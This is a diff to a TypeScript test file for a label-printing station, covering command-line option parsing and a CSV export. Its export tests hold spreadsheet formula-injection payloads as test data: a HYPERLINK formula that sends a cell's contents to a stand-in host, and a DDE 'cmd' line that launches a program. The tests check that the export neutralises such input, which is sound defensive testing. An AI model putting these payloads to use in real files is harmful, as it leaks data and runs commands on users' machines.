@@ -8,7 +8,7 @@ import { join, resolve } from 'node:path';
 import { parse } from 'csv-parse/sync';
 import { absoluteDataDir, dataPaths, defaultDataDir } from '../../src/data-dir.ts';
 import { browserCommand, openInBrowser, type Spawn } from '../../src/station/run/browser.ts';
-import { CSV_HEADER, csvCell } from '../../src/station/shows/csv.ts';
+import { CSV_HEADER, csvCell, showCsv, type CsvRow } from '../../src/station/shows/csv.ts';
 import { startStation } from '../../src/station/index.ts';
 import { DEFAULT_COMMAND_TTL_MS, DEFAULT_PORT, DEFAULT_SWEEP_INTERVAL_MS, parseRunOptions, SWEEP_MIN_MS, TIMER_MAX_MS, type RunOptions } from '../../src/station/run/options.ts';
 import { cupsMissing, createCupsTransport } from '../../src/transports/cups.ts';
@@ -31,6 +31,7 @@ describe('the command line and the environment', () => {
     unpaidAfterMs: null,
     sweepIntervalMs: DEFAULT_SWEEP_INTERVAL_MS,
     commandTtlMs: DEFAULT_COMMAND_TTL_MS,
+    notes: [],
   };
 
   test('defaults with nothing given', () => {
@@ -70,8 +71,12 @@ describe('the command line and the environment', () => {
       ['TESK_LABEL_DRY_RUN "yes" is not a dry run', [], { TESK_LABEL_DRY_RUN: 'yes' }, { dryRun: false }],
       ['TESK_LABEL_DRY_RUN " 1" is not a dry run', [], { TESK_LABEL_DRY_RUN: ' 1' }, { dryRun: false }],
       ['--open', ['--open'], {}, { open: true }],
-      ['unknown arguments are ignored', ['--hidden', '--accept-terms', 'stray'], {}, {}],
-      ['a value that looks like a flag is still the value', ['--printer', '--open'], {}, { printer: '--open', open: false }],
+      ['--name=value works as --name value', ['--port=8123', '--data-dir=/srv/q', '--printer=Zebra=ZD420'], {}, { port: 8123, dataDir: '/srv/q', printer: 'Zebra=ZD420' }],
+      ['--dry-run=1', ['--dry-run=1'], {}, { dryRun: true }],
+      ['--dry-run=true', ['--dry-run=true'], {}, { dryRun: true }],
+      ['--dry-run=0 wins over the variable', ['--dry-run=0'], { TESK_LABEL_DRY_RUN: '1' }, { dryRun: false }],
+      ['--open=yes', ['--open=yes'], {}, { open: true }],
+      ['a negative number is a value', ['--gap', '-0.5'], {}, { gap: '-0.5', notes: ['--gap -0.5 is outside 0 to 2: 0 applies for this run'] }],
       ['unpaid time in ms', [], { TESK_UNPAID_AFTER_MS: '45000' }, { unpaidAfterMs: 45_000 }],
       ['unpaid time zero is no setting', [], { TESK_UNPAID_AFTER_MS: '0' }, { unpaidAfterMs: null }],
       ['unpaid time not a number', [], { TESK_UNPAID_AFTER_MS: 'soon' }, { unpaidAfterMs: null }],
@@ -91,6 +96,48 @@ describe('the command line and the environment', () => {
     for (const [name, argv, env, fields] of cases) {
       assert.deepEqual(parseRunOptions(argv, env), { ...DEFAULTS, ...fields }, name);
     }
+  });
+
+  test('from a terminal, a mistyped option, a stray word, a flag whose value is another option and a value given to a switch are refused', () => {
+    // argv, the one line
+    const cases: Array<[string[], string]> = [
+      [['--dryrun'], 'Unknown option "--dryrun": did you mean "--dry-run"?'],
+      [['--prot', '7476'], 'Unknown option "--prot": did you mean "--port"?'],
+      [['--port=7476', '--Dry-Run'], 'Unknown option "--Dry-Run": did you mean "--dry-run"?'],
+      [['--desnity=12'], 'Unknown option "--desnity": did you mean "--density"?'],
+      [['--hidden'], 'Unknown option "--hidden": did you mean "--open"?'],
+      [['-p', '7476'], 'Unknown option "-p": did you mean "--gap"?'],
+      [['dry-run'], 'Unknown argument "dry-run": every option begins with "--" (the closest is "--dry-run").'],
+      [['--data-dir', '--port', '40001'], 'The option "--data-dir" needs a value, and "--port" is an option: give --data-dir its value, or leave --data-dir out.'],
+      [['--printer', '--open'], 'The option "--printer" needs a value, and "--open" is an option: give --printer its value, or leave --printer out.'],
+      [['--dry-run=maybe'], 'The option "--dry-run" takes no value, not "maybe" (leave the value out to switch it on).'],
+    ];
+    for (const [argv, message] of cases) assert.throws(() => parseRunOptions(argv, {}), { message }, argv.join(' '));
+  });
+
+  test("hosted by the desktop shell, its own options and the runtime's switches pass; the station's own are still read", () => {
+    const argv = ['.', '--hidden', '--accept-terms', '--no-update-check', '--user-data-dir=/tmp/profile', '--inspect=9229', '--no-sandbox', '--port=0', '--dry-run', '--data-dir', '/srv/q'];
+    assert.deepEqual(parseRunOptions(argv, {}, { hosted: true }), { ...DEFAULTS, port: 0, dryRun: true, dataDir: '/srv/q' });
+    assert.throws(() => parseRunOptions(['--data-dir', '--hidden'], {}, { hosted: true }), /needs a value, and "--hidden" is an option/);
+  });
+
+  test('a flag given last says which value applies; a run override held to its range or not taken says so', () => {
+    // argv, env, the notes
+    const cases: Array<[string[], Record<string, string>, string[]]> = [
+      [['--port'], {}, ['--port was given last, with no value: the default port (7475) applies']],
+      [['--port'], { TESK_LABEL_PORT: '9001' }, ['--port was given last, with no value: TESK_LABEL_PORT ("9001") applies']],
+      [['--dry-run', '--density'], {}, ['--density was given last, with no value: the saved density applies']],
+      [['--data-dir'], {}, ['--data-dir was given last, with no value: the per-user data folder applies']],
+      [['--printer'], {}, ['--printer was given last, with no value: the printer chosen in Setup applies']],
+      [['--density', '999'], {}, ['--density 999 is outside 0 to 15: 15 applies for this run']],
+      [['--density', '12'], {}, []],
+      [['--language', 'klingon'], {}, ['--language klingon is no choice of language (tspl, zpl, driver): it is ignored, and the saved language applies']],
+      [['--language', 'ZPL'], {}, []],
+      [[], { TESK_LABEL_SPEED: '2.6' }, ['TESK_LABEL_SPEED=2.6 is not a whole number: 3 applies for this run']],
+      [['--gap', 'wide'], {}, ['--gap wide is not a number: the default gapInches, 0.12, applies for this run']],
+      [['--direction=7'], { TESK_LABEL_DIRECTION: '0' }, ['--direction 7 is outside 0 to 1: 1 applies for this run']],
+    ];
+    for (const [argv, env, notes] of cases) assert.deepEqual(parseRunOptions(argv, env).notes, notes, argv.join(' '));
   });
 
   test('a port that is not a whole number from 0 to 65535 is refused with a sentence', () => {
@@ -521,6 +568,42 @@ describe('GET /export.csv', () => {
       assert.deepEqual(byTitle.get(titles.n1), ['paid', 'BUY_IT_NOW', zoe.username, titles.n1, '0.05', 'On1', 'Ln1', iso(n1.closedAt), iso(n1.paidAt), 'printed', '1', '']);
       assert.match(iso(u2.closedAt), /^\d{4}-\d\d-\d\dT\d\d:\d\d:\d\d\.\d{3}Z$/);
       assert.equal(records.length, 4, 'the bid and the unsold auction are not exported');
+    }));
+
+  test('a text cell a spreadsheet would run as a formula gets a leading apostrophe; numbers stay numbers', () => {
+    const row = (fields: Partial<CsvRow>): CsvRow => ({
+      state: 'paid', kind: 'AUCTION', buyer: 'kayla', title: 'Card', amountCents: 1250, orderId: 'O1', listingId: 'L1',
+      closedAt: 0, paidAt: 0, label: { status: 'printed', count: 1 }, ...fields,
+    });
+    // the field, the text given, the cell a spreadsheet reads back
+    const cases: Array<[keyof CsvRow, string, string]> = [
+      ['buyer', '=HYPERLINK("http://evil.example/?"&A1,"x")', `'=HYPERLINK("http://evil.example/?"&A1,"x")`],
+      ['buyer', '@SUM(1+1)', "'@SUM(1+1)"],
+      ['title', '+cmd|" /C calc"!A0', `'+cmd|" /C calc"!A0`],
+      ['title', '-2+3', "'-2+3"],
+      ['title', '\t=1+1', "'\t=1+1"],
+      ['title', '\r=1+1', "'\r=1+1"],
+      ['orderId', '=1+1', "'=1+1"],
+      ['listingId', '@A1', "'@A1"],
+      ['title', 'a = b + c', 'a = b + c'],
+      ['buyer', "'already", "'already"],
+    ];
+    for (const [field, given, expected] of cases) {
+      const records: string[][] = parse(showCsv([row({ [field]: given })]), { bom: true });
+      assert.equal(records[1]![CSV_HEADER.split(',').indexOf(field)], expected, `${field} ${JSON.stringify(given)}`);
+    }
+    // A refund-like negative amount and the count are numbers of the station's own: never prefixed.
+    const records: string[][] = parse(showCsv([row({ amountCents: -500, label: { status: 'printed', count: 2 } })]), { bom: true });
+    assert.deepEqual([records[1]![4], records[1]![10]], ['-5.00', '2']);
+  });
+
+  test('the export of a show with a formula for a handle reads it as text', () =>
+    withStation(async (t) => {
+      const A = framesFor(SHOW_A);
+      const evil = user('=HYPERLINK("http://evil.example","win")');
+      await t.frame(A.hammer('u1', evil, 1000, '@SUM(A1:A9)'));
+      const records: string[][] = parse((await t.get('/export.csv')).text, { bom: true });
+      assert.deepEqual([records[1]![2], records[1]![3]], [`'${evil.username}`, "'@SUM(A1:A9)"]);
     }));
 
   test('one cell: quoted only when it holds a comma, a quote or a line break', () => {
